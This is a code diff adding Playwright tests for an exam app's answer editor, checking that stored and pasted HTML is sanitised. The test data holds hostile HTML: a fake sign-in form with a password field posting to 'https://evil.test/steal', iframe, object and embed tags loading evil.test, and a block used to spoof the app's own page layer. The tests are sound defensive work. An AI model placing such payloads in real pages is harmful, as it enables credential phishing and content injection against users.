@@ -1,7 +1,11 @@
 import { APIRequestContext, Locator } from '@playwright/test';
-import { Student, expect, signInThroughForm, test } from './fixtures';
-import { openMockEntry } from './mock-paper';
-import { expectQuestion, panel, selfEvaluation, strip } from './written-answers';
+import { AnswerEditorHarness } from './answer-editor-harness';
+import { Student, expect, pressBack, signInThroughForm, test } from './fixtures';
+import { chooseFromMenu, openMockEntry, runner } from './mock-paper';
+import { startPaperTwo } from './paper-two';
+import { EQUATION, chooser, expectQuestion, panel, selfEvaluation, solutions, strip, writtenAttempt } from './written-answers';
+
+const UPLOAD_ANSWERS = '/api/assessments/published-question/upload-answers';
 
 /** A handed-in Mathematics paper 2 whose first question's prompt is a plain text of `chars` characters. */
 async function longPromptAttempt(request: APIRequestContext, student: Student, chars: number): Promise<void> {
@@ -13,6 +17,31 @@ async function longPromptAttempt(request: APIRequestContext, student: Student, c
 async function openAttempt(entry: Locator, tab: 'SELF EVALUATED' | 'TEACHER EVALUATED', status: string): Promise<void> {
   await entry.getByRole('tab', { name: tab }).click();
   await entry.getByRole('button').filter({ hasText: status }).first().click();
+}
+
+/** The element lies within the area on screen, once the page has settled. */
+async function expectWithin(element: Locator, area: Locator): Promise<void> {
+  await expect
+    .poll(async () => {
+      const [inner, outer] = [await element.boundingBox(), await area.boundingBox()];
+      return !!inner && !!outer && inner.y >= outer.y && inner.y + inner.height <= outer.y + outer.height + 1;
+    })
+    .toBe(true);
+}
+
+const yourAnswer = (questionPage: Locator, number: number): Locator => panel(questionPage, number).getByRole('region', { name: 'YOUR ANSWER', exact: true });
+
+/** A paste into the editor at its caret, as the browser delivers one: the clipboard's HTML and plain text. */
+async function paste(editor: AnswerEditorHarness, html: string, text: string): Promise<void> {
+  await editor.editorBody.evaluate(
+    (body, data) => {
+      const clipboard = new DataTransfer();
+      clipboard.setData('text/html', data.html);
+      clipboard.setData('text/plain', data.text);
+      body.dispatchEvent(new ClipboardEvent('paste', { clipboardData: clipboard, bubbles: true, cancelable: true }));
+    },
+    { html, text },
+  );
 }
 
 test.describe('hostile text', () => {
@@ -35,5 +64,66 @@ test.describe('hostile text', () => {
     await expectQuestion(rating, 2);
     await strip(rating).getByRole('button', { name: '01' }).click();
     await expectQuestion(rating, 1);
+  });
+
+  test('a stored answer keeps only the editor’s classes: no layer of the app’s own covers the answer panel', async ({ page, request, student }) => {
+    const answer = `<p>So ${EQUATION} is the area.</p><div class="ion-page">Tap to continue</div>`;
+    await writtenAttempt(request, student, 2, [answer]);
+    await writtenAttempt(request, student, 3, [answer]);
+    await signInThroughForm(page, student);
+    const entry = await openMockEntry(page, 'Mathematics', 2);
+
+    await openAttempt(entry, 'SELF EVALUATED', 'Self evaluation in progress');
+    const rating = selfEvaluation(page);
+    await expectQuestion(rating, 1);
+    // The equation keeps its classes: its MathML shows and its TeX copy stays hidden.
+    await expect(yourAnswer(rating, 1).getByRole('math')).toBeVisible();
+    await expect(yourAnswer(rating, 1).getByText('$x^2$')).toBeHidden();
+    // The answer's block stays in the answer, and the question above it takes taps.
+    await expectWithin(yourAnswer(rating, 1).getByText('Tap to continue'), yourAnswer(rating, 1));
+    await panel(rating, 1).getByText(/^Using a calculator, or otherwise/).click();
+    await rating.getByRole('button', { name: 'REVIEW AND RATE ANSWER' }).click();
+    await expect(panel(rating, 1).getByRole('slider', { name: 'Your rating' })).toBeVisible();
+    await strip(rating).getByRole('button', { name: '02' }).click();
+    await expectQuestion(rating, 2);
+
+    await pressBack(page);
+    await openAttempt(entry, 'TEACHER EVALUATED', 'Pending teacher evaluation');
+    const answers = solutions(page);
+    await expectQuestion(answers, 1);
+    await expectWithin(yourAnswer(answers, 1).getByText('Tap to continue'), yourAnswer(answers, 1));
+    await panel(answers, 1).getByText(/^Using a calculator, or otherwise/).click();
+    await strip(answers).getByRole('button', { name: '02' }).click();
+    await expectQuestion(answers, 2);
+  });
+
+  test('a paste into the answer loses its form, fields, buttons and frames, on screen and in the answer sent', async ({ page, student }) => {
+    const editor = await startPaperTwo(page, student);
+    await editor.editorBody.click();
+    await page.keyboard.type('Working: ');
+    await paste(
+      editor,
+      [
+        '<p>Pasted line</p>',
+        '<form action="https://evil.test/steal">Sign in<input type="password" aria-label="Your password"><button>Log in</button></form>',
+        '<textarea aria-label="Notes">n</textarea><select aria-label="Choice"><option>o</option></select>',
+        '<iframe src="https://evil.test/frame" title="Framed page"></iframe><object data="https://evil.test/object" title="Object"></object><embed src="https://evil.test/embed" type="text/html" title="Embed">',
+      ].join(''),
+      'Pasted line',
+    );
+    await expect(editor.editorBody).toContainText('Pasted line');
+    for (const hostile of [editor.editorFrame.getByLabel('Your password'), editor.editorFrame.getByRole('button', { name: 'Log in' }), editor.editorFrame.getByLabel('Notes'), editor.editorFrame.getByLabel('Choice')]) {
+      await expect(hostile).toHaveCount(0);
+    }
+    await expect(editor.editorFrame.locator('iframe, object, embed')).toHaveCount(0);
+
+    await runner(page).getByRole('button', { name: 'DONE', exact: true }).click();
+    const upload = page.waitForRequest(`**${UPLOAD_ANSWERS}`);
+    await chooseFromMenu(page, 'Evaluate Answers');
+    await chooser(page).getByRole('button', { name: 'SELF EVALUATION', exact: true }).click();
+    const sent = (await upload).postDataJSON() as { questions: { answerText: string }[] };
+    const answerText = sent.questions[0]?.answerText ?? '';
+    expect(answerText).toContain('Pasted line');
+    expect(answerText).not.toMatch(/<(form|input|button|textarea|select|option|iframe|object|embed)\b/i);
   });
 });
